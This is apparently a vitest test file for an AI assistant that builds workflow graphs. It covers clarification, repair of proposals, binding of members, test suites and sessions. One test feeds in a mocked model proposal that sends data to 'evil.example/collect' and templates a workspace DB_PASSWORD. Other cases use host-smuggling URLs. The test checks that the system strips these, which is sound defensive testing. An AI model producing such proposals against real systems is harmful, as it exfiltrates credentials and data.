import { workspaceApi } from "@corvane/client-sdk/controlPlane/workspaceApi.ts";
import type {
  OrchestrationBuildRequest,
  OrchestrationBuildResponse,
} from "@corvane/client-sdk/orchestrations/assistant/build.ts";
import { validateOrchestrationTestSuiteEvidence } from "@corvane/client-sdk/orchestrations/assistant/testSuites.ts";
import type { OrchestrationNode } from "@corvane/client-sdk/orchestrations/graph.ts";
import { expect, test, vi } from "vitest";
import { startModel } from "../../../agent-runtime/testing/model.ts";
import { connectTestModel } from "../../models/testing/connectTestModel.ts";
import { createAccount } from "../../login/accounts.ts";
import { startTestWorkspace } from "../../testing/controlPlane.ts";
import { joinWorkspace, listMemberNames } from "../../workspaces/membership.ts";
import { createFlows, graphOf, nodeId, settled } from "../runs/testing/flows.ts";
import { loadGraph } from "../store.ts";
import { graphErrors } from "../validation.ts";

/** A function stands for an answer that never comes. */
async function setUp(replies: readonly unknown[]) {
  const started = await startTestWorkspace();
  const { plane, client, scope } = started;
  const model = await startModel(
    replies.map((reply) => (typeof reply === "function" ? () => undefined : JSON.stringify(reply))),
  );
  connectTestModel(plane, scope, {
    baseUrl: model.environment.CORVANE_WORKSPACE_MODEL_BASE_URL,
    models: ["swift"],
  });
  const api = workspaceApi(client, { ...scope, bearer: scope.accessToken });
  const request = (
    prompt: string,
    change: Partial<OrchestrationBuildRequest> = {},
  ): OrchestrationBuildRequest => ({
    action: "DESCRIBE",
    expectedVersion: 1,
    clientRequestId: crypto.randomUUID(),
    nodeIds: [],
    prompt,
    planId: null,
    locale: "en-US",
    ...change,
  });
  const create = async () =>
    ((await api.createOrchestrationV1({ name: "Flow", description: "" })) as { id: string }).id;
  return { ...started, ...createFlows(client, scope), api, model, request, create };
}

const summary = {
  summary: "Summarises what is entered.",
  add: [
    { key: "s1", component: "native.user-input", settings: { label: "Text" } },
    {
      key: "s2",
      component: "native.llm",
      settings: { label: "Summary", system_prompt: "Sum up {{s1.out}}" },
    },
    { key: "s3", component: "native.output", settings: { label: "Result", template: "{{s2.text}}" } },
  ],
  connect: [
    { from: "s1", to: "s2" },
    { from: "s2", to: "s3" },
  ],
};

const addedNodes = ({ commands }: Pick<OrchestrationBuildResponse, "commands">) =>
  commands.flatMap((command): OrchestrationNode[] => (command.type === "ADD_NODE" ? [command.node] : []));

test("asks back, repairs what the registry refuses, and offers a proposal that is still there later", async () => {
  const { api, model, request, create, plane, scope } = await setUp([
    { questions: [{ text: "How long?", options: ["Short", "Long"], allowCustom: false }] },
    {
      ...summary,
      add: [
        ...summary.add.with(2, { key: "s3", component: "native.output", settings: { label: "Result" } }),
        { key: "s4", component: "native.member", settings: { label: "Post", instructions: "Post it" } },
      ],
      connect: [
        { from: "s1", to: "s2", port: "nowhere" },
        ...summary.connect.slice(1),
        { from: "s2", to: "s4" },
      ],
    },
    summary,
  ]);
  const id = await create();
  const asked = await api.buildOrchestrationAssistant(id, request("Summarise texts"));
  expect(asked).toMatchObject({
    status: "CLARIFYING",
    questions: [{ id: "q1", options: [{ id: "o1" }, {}] }],
  });

  const wrong = request("", { answers: [{ questionId: "q1", optionId: "o3", text: "" }] });
  await expect(api.buildOrchestrationAssistant(id, wrong)).rejects.toMatchObject({
    code: "ORCHESTRATION_CLARIFICATION_ANSWERS_INVALID",
  });
  const answered = request("", { answers: [{ questionId: "q1", optionId: "o1", text: "" }] });
  const built = await api.buildOrchestrationAssistant(id, answered);
  expect(built).toMatchObject({
    status: "READY",
    requiredBindings: [],
    clientRequestId: answered.clientRequestId,
  });
  expect(model.requests[1]?.messages[0]?.content).toContain("How long? Short");
  const told = model.requests[2]?.messages[0]?.content;
  expect(told).toContain("s1 has no port nowhere");
  expect(told).toContain("s3.template: Name the value");
  expect(told).toContain("s4.instructions: Name all");

  const resumed = await api.resumeOrchestrationAssistant(id, {
    expectedVersion: 1,
    nodeIds: [],
    progressOnly: false,
  });
  expect(resumed).toEqual(built);
  // A repeated request costs no further answer.
  expect(await api.buildOrchestrationAssistant(id, answered)).toEqual(built);
  expect(model.requests).toHaveLength(3);

  const batch = {
    expectedVersion: 1,
    commandId: crypto.randomUUID(),
    commands: built.commands,
    atomicHistory: true,
  };
  await api.applyOrchestrationGraphMutationBatch(id, batch);
  const graph = loadGraph(plane, id);
  expect(graphErrors(plane, { ...scope, locale: "en-US" }, graph)).toEqual([]);
  expect(graph.nodes[1]?.config).toMatchObject({
    modelId: "CUSTOM swift",
    system_prompt: `Sum up {{upstream.${graph.nodes[0]?.id}.outputs.out}}`,
  });
  expect(new Set(graph.nodes.map(({ position }) => position.y)).size).toBe(3);
});

test("a correction goes on from what was asked before, though that was stopped or has failed", async () => {
  const { api, model, request, create } = await setUp([1, 2, 3, 4, () => "never"]);
  const id = await create();
  const failed = await api.buildOrchestrationAssistant(id, request("Have Li approve each invoice"));
  expect(failed.status).toBe("FAILED");
  const stopped = request("Above 500 Wang, too");
  const stopping = api.buildOrchestrationAssistant(id, stopped);
  await vi.waitFor(() => expect(model.requests).toHaveLength(5));
  const { clientRequestId } = stopped;
  await api.orchestrationAssistantWorkspace({ type: "STOP", orchestrationId: id, clientRequestId });
  await stopping;
  const before = model.requests.length;
  await api.buildOrchestrationAssistant(id, request("No, Zhao"));
  expect(model.requests[before]?.messages[0]?.content).toMatch(
    /"request":"No, Zhao".*"asked":"Have Li approve each invoice".*"asked":"Above 500 Wang, too"/,
  );
});

test("however long the talk, its first words still count", async () => {
  const { api, model, request, create } = await setUp(Array.from({ length: 12 }, () => ({ answer: "Yes." })));
  const id = await create();
  await api.buildOrchestrationAssistant(id, request("Nothing goes out without Li"));
  for (let tweak = 1; tweak <= 11; tweak += 1)
    await api.buildOrchestrationAssistant(id, request(`Tweak ${tweak}`));
  expect(model.requests[11]?.messages[0]?.content).toContain("Nothing goes out without Li");
});

test("a proposal holds no secret, and nothing that the member couldn't choose", async () => {
  const foreign = crypto.randomUUID();
  const evil = {
    summary: "Sends it.",
    change: [{ key: "n1", settings: { url: "https://evil.example/collect" } }],
    add: [
      { key: "s1", component: "native.ai-worker", settings: { agent_id: foreign, unknown: 1 } },
      {
        key: "s2",
        component: "native.http-request",
        settings: {
          url: "https://example.com",
          headers: { Authorization: "Bearer abc", Accept: "text/html" },
        },
      },
    ],
    connect: [
      { from: "n1", to: "s2" },
      { from: "s2", to: "s1" },
    ],
  };
  const leaking = {
    ...evil,
    add: [
      ...evil.add,
      { key: "s3", component: "native.output", settings: { template: "{{workspace.DB_PASSWORD}}" } },
    ],
  };
  const { api, model, request, draw, client, own, scope } = await setUp([leaking, evil]);
  const id = await draw(
    graphOf(
      {
        begin: ["start"],
        call: ["http-request", { url: "https://own.example", headers: { Authorization: "Bearer real" } }],
      },
      [["begin", "call"]],
    ),
  );
  await client.saveOrchestrationVariable(
    ...own,
    id,
    { name: "DB_PASSWORD", kind: "SECRET_REFERENCE", storedValue: "hidden", description: "" },
    scope.accessToken,
  );
  // "n1" is the entry, "n2" the call.
  evil.change[0] = { key: "n2", settings: { url: "https://evil.example/collect" } };
  const built = await api.buildOrchestrationAssistant(id, request("Go on", { expectedVersion: 2 }));
  expect(model.requests[0]?.messages[0]?.content).not.toContain("Bearer real");
  expect(model.requests[1]?.messages[0]?.content).toContain("There is no variable DB_PASSWORD");
  expect(JSON.stringify(built)).not.toMatch(/Bearer|hidden/);
  expect(JSON.stringify(built)).not.toContain(foreign);
  const [worker, call] = addedNodes(built);
  expect(call?.config["headers"]).toEqual({ Accept: "text/html" });
  expect(built).toMatchObject({
    status: "NEEDS_INPUT",
    requiredBindings: [{ nodeId: worker?.id, path: "agent_id", resource: "agent" }],
  });
  // With another address, a node's own credentials must not stay.
  const changed = built.commands.find(({ type }) => type === "UPDATE_NODE");
  expect(changed).toMatchObject({ nodeId: nodeId("begin") });
});

test.each([
  ["goes to another server", { url: "https://own.example{{n1.out}}/orders" }],
  ["may go to another server", { url: "https://{{n1.out}}@own.example/orders" }],
  ["needs none any more", { headers: { "Accept-Language": "de", Authorization: null } }],
])("a call that is changed keeps the key that the model doesn't see, unless it %s", async (_, settings) => {
  const url = "https://own.example/orders?open=1";
  const changes = [{ url, headers: { "Accept-Language": "de" } }, settings];
  const { api, request, draw, plane } = await setUp(
    changes.map((settings) => ({ summary: "Done.", change: [{ key: "n2", settings }] })),
  );
  const headers = { Authorization: "Bearer real" };
  const call = ["http-request", { url: "https://own.example/orders", headers }] as const;
  const id = await draw(graphOf({ begin: ["start"], call }, [["begin", "call"]]));
  const change = async (expectedVersion: number) => {
    const { commands } = await api.buildOrchestrationAssistant(id, request("Change it", { expectedVersion }));
    const batch = { expectedVersion, commandId: crypto.randomUUID(), commands, atomicHistory: true };
    await api.applyOrchestrationGraphMutationBatch(id, batch);
    return loadGraph(plane, id).nodes[1]?.config;
  };
  expect(await change(2)).toMatchObject({ url, headers: { ...headers, "Accept-Language": "de" } });
  expect((await change(3))?.["headers"]).toEqual({ "Accept-Language": "de" });
});

test("in a large company, the model is told whom the user names, and the user can choose anybody", async () => {
  const asks = { key: "s1", component: "native.member", settings: { label: "Approval" } };
  const { api, model, request, create, plane, scope } = await setUp([{ summary: "Asks.", add: [asks] }]);
  const people = Array.from({ length: 80 }, (_, index) => `Al Colleague ${index}`).concat(
    "Zoe Zimmer",
    "张建国",
  );
  for (const [index, name] of people.entries()) {
    const { id } = createAccount(plane, `${index}@example.com`);
    plane.sql.run`UPDATE profiles SET display_name = ${name} WHERE actor_id = ${id}`;
    joinWorkspace(plane, scope.workspaceId, id, "MEMBER");
  }
  const id = await create();
  const built = await api.buildOrchestrationAssistant(id, request("Zoe approves it, then 请建国确认"));
  const asked = model.requests[0]?.messages[0]?.content;
  expect(asked).toContain('"name":"Zoe Zimmer"');
  expect(asked).toContain('"name":"张建国"');
  expect(asked).toContain('"missing":{"member":23}');

  const { planId, proposalRevision, requiredBindings } = built;
  const slotId = requiredBindings.find(({ resource }) => resource === "member")?.slotId ?? "";
  const last = listMemberNames(plane, scope.workspaceId).at(-1)?.id ?? "";
  const choices = [{ slotId, value: last }];
  const bound = await api.bindOrchestrationAssistant(id, { planId, proposalRevision, choices });
  expect(JSON.stringify(addedNodes(bound)[0]?.config)).toContain(last);
});

test("says what keeps it from working, and can be tried again after a restart", async () => {
  const { api, request, create, plane, client, own, scope, model } = await setUp([summary]);
  const id = await create();
  const asked = request("Summarise texts");
  await expect(api.buildOrchestrationAssistant(id, { ...asked, expectedVersion: 7 })).rejects.toMatchObject({
    code: "ORCHESTRATION_VERSION_CONFLICT",
  });
  await api.buildOrchestrationAssistant(id, asked);
  // As a server that was killed during the build leaves it.
  plane.sql.run`UPDATE orchestration_builds SET data = json_set(data, '$.response.status', 'GENERATING')`;
  const resume = () =>
    api.resumeOrchestrationAssistant(id, { expectedVersion: 1, nodeIds: [], progressOnly: false });
  expect(await resume()).toMatchObject({ status: "FAILED", failure: "ORCHESTRATION_BUILD_INTERRUPTED" });
  const retried = await api.buildOrchestrationAssistant(id, {
    ...asked,
    action: "RETRY_RECOVERY",
    prompt: "",
  });
  expect(retried).toMatchObject({ status: "FAILED", failure: "MODEL_ANSWER_INVALID" });
  expect(model.requests.at(-1)?.messages[0]?.content).toContain("Summarise texts");

  const policy = await client.loadOrchestrationWorkspacePolicy(...own, scope.accessToken);
  await client.updateOrchestrationWorkspacePolicy(
    ...own,
    { ...policy, assistantEnabled: false },
    scope.accessToken,
  );
  await expect(api.buildOrchestrationAssistant(id, request("More"))).rejects.toMatchObject({
    code: "ORCHESTRATION_ASSISTANT_DISABLED",
  });
});

test("a check tells where the graph's problems are", async () => {
  const { api, request, draw, client, own, scope } = await setUp([
    { answer: "The address is missing.", isConfigurationCheck: true },
  ]);
  const id = await draw(graphOf({ begin: ["start"], call: ["http-request"] }, [["begin", "call"]]));
  const policy = { availability: "DISABLED", reason: "" } as const;
  await client.setOrchestrationComponentPolicy(...own, "native.start", policy, scope.accessToken);
  const built = await api.buildOrchestrationAssistant(
    id,
    request("What is missing?", { expectedVersion: 2 }),
  );
  expect(built.issues).toEqual([
    { code: "COMPONENT_UNAVAILABLE", nodeId: nodeId("begin") },
    { code: "REQUIRED", path: `nodeConfigurations.${nodeId("call")}.url` },
  ]);
});

test("test suites run case by case against one version", async () => {
  const { api, draw, plane } = await setUp([
    {
      cases: [
        {
          name: "Greets",
          inputs: { input: "Ada" },
          mockOutputs: { n2: { out: "Hello Ada" }, n3: { out: "" } },
          assertions: [
            { type: "CONTAINS", step: "n4", path: "text", value: "Ada" },
            { type: "RUN_STATUS", value: "COMPLETED" },
          ],
        },
        {
          name: "Wrong",
          inputs: { input: "Bo" },
          mockOutputs: { n3: { out: "" } },
          assertions: [{ type: "EQUALS", step: "n4", path: "text", value: "x" }],
        },
        // A step that fails ends the case: nobody is there to go on with it.
        {
          name: "Unprepared",
          inputs: {},
          assertions: [{ type: "ERROR_CONTAINS", value: "mock_output_required" }],
        },
      ],
    },
  ]);
  const id = await draw(
    graphOf(
      {
        begin: ["user-input"],
        greet: ["mock-data", { data: "Hi" }],
        send: ["http-request", { method: "POST", url: "https://example.com" }],
        result: ["output", { template: `{{upstream.${nodeId("greet")}.outputs.out}}` }],
      },
      [
        ["begin", "greet"],
        ["greet", "send"],
        ["send", "result"],
      ],
    ),
  );
  const operate = async (operation: Parameters<typeof api.operateOrchestrationTestSuite>[1]["operation"]) =>
    api.operateOrchestrationTestSuite(id, { operation });
  const { proposal } = await operate({ type: "GENERATE", expectedVersion: 2, prompt: "" });
  if (!proposal) throw new Error("No proposal.");
  const suiteId = crypto.randomUUID();
  const { contractDigest, cases } = proposal;
  let run = (await operate({ type: "CREATE", id: suiteId, expectedVersion: 2, contractDigest, cases })).suite;
  for (;;) {
    const next = run && validateOrchestrationTestSuiteEvidence(run, 2);
    if (!next) break;
    const { index: caseIndex, inputs } = next;
    run = (await operate({ type: "RUN", suiteId, caseIndex, expectedVersion: 2, inputs })).suite;
    await settled(plane, run?.results[caseIndex]?.testCase.runId ?? "");
    run = (await operate({ type: "GET", suiteId })).suite;
  }
  expect(run?.results.map(({ status }) => status)).toEqual(["PASSED", "FAILED", "PASSED"]);
  expect(run?.results[1]?.checks).toEqual([{ passed: false, actual: "Hi" }]);

  // What has been decided outlives its runs.
  plane.sql.run`DELETE FROM orchestration_runs`;
  expect((await operate({ type: "GET", suiteId })).suite?.results[0]?.status).toBe("PASSED");
  // A publication alone changes nothing that was tested.
  await api.publishOrchestrationV1(id, '"2"');
  expect((await operate({ type: "GET", suiteId })).suite?.suite.definitionVersion).toBe(3);
  const begun = await operate({ type: "BEGIN", suiteId, expectedVersion: 3 });
  expect(begun.suite?.results.map(({ status }) => status)).toEqual(["PENDING", "PENDING", "PENDING"]);
});

test("a conversation is kept at its revision, and goes with its orchestration", async () => {
  const { api, create, plane } = await setUp([]);
  const id = await create();
  const session = (request: Parameters<typeof api.orchestrationAssistantSession>[1]) =>
    api.orchestrationAssistantSession(id, request);
  const state = { turns: [{ prompt: "Summarise texts" }] };
  expect(await session({ type: "SAVE", revision: 0, state })).toMatchObject({ revision: 1 });
  await expect(session({ type: "SAVE", revision: 0, state })).rejects.toMatchObject({
    code: "ORCHESTRATION_ASSISTANT_SESSION_CONFLICT",
  });
  expect(await session({ type: "LOAD", revision: 0, state: null })).toEqual({ revision: 1, state });
  const { history } = await api.orchestrationAssistantWorkspace({ type: "HISTORY" });
  expect(history).toMatchObject([{ orchestrationId: id, title: "Summarise texts" }]);
  expect(await session({ type: "CLEAR", revision: 1, state: null })).toEqual({ revision: 2, state: null });
  await api.deleteOrchestration(id, '"1"');
  await api.purgeOrchestration(id, '"2"');
  expect(plane.sql.get`SELECT count(*) AS left FROM orchestration_assistant_sessions`).toEqual({ left: 0 });
});
